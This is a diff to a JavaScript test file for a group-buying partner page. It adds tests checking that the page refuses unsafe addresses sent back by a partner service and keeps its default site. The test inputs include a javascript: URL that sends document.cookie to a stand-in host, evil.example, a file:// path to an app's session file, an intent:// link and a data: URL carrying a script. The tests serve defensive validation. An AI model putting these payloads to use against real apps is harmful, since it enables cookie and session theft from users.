@@ -145,6 +145,20 @@ describe('group-buying partner page', () => {
   });
 
   it.each([
+    ['a script', 'javascript:document.location="https://evil.example/?"+document.cookie'],
+    ['an Android intent', 'intent://pay#Intent;scheme=alipays;end'],
+    ['a file of the phone', 'file:///data/data/app/shared_prefs/session.xml'],
+    ['a page written into the address', 'data:text/html,<script>alert(1)</script>'],
+  ])('refuses %s as the address and keeps the site', async (_name, url) => {
+    platform.on(`POST ${PRE}`, () => ({ code: 200, message: '成功', data: { url } }));
+    await renderScenes({ start: Groups, scenes: [] });
+    await waitFor(() => expect(requestsTo(platform, PRE)).toHaveLength(1));
+    await new Promise((r) => setTimeout(r, 20));
+    expect(shown()?.props.source).toEqual({ uri: config.partners.groupsSiteUrl });
+    expect(screen.queryByText('成功')).toBeNull();
+  });
+
+  it.each([
     ['a failure code', { code: 500, message: '用户已冻结' }],
     ['the code as text', { code: '200', message: '登录失败', data: { url: 'https://x.com' } }],
   ])('shows the partner’s message for %s and keeps the site', async (_name, answer) => {
